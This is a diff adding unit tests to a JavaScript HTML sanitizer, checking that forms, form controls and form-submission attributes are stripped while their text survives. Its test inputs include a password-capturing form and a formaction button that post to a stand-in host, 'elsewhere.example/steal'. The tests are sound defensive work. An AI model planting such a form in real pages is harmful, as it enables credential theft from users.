@@ -129,6 +129,21 @@ describe('sanitizeHtml', () => {
     expect(sanitizeHtml('<p style="position:fixed">x</p>')).toBe('<p>x</p>');
   });
 
+  it.each([
+    '<form action="http://elsewhere.example/steal" method="post"><input type="password" name="p"><button>ورود</button></form>',
+    '<div><input name="u" form="f"><select name="s"><option>الف</option></select><textarea name="t">متن</textarea></div>',
+    '<p><button formaction="http://elsewhere.example/">ورود</button></p>',
+    '<a href="/x" form="f" action="http://elsewhere.example/">x</a>',
+  ])('keeps no form or form control: %s', (html) => {
+    const doc = new DOMParser().parseFromString(sanitizeHtml(html), 'text/html');
+    expect(doc.querySelectorAll('form, input, button, select, option, textarea')).toHaveLength(0);
+    expect(doc.querySelectorAll('[action], [formaction], [form]')).toHaveLength(0);
+  });
+
+  it('keeps the text of what it drops', () => {
+    expect(sanitizeHtml('<form><button>ورود</button></form>')).toBe('ورود');
+  });
+
   it.each([[null], [undefined], [''], [42]])('gives "" for %s', (value) => {
     expect(sanitizeHtml(value)).toBe('');
   });
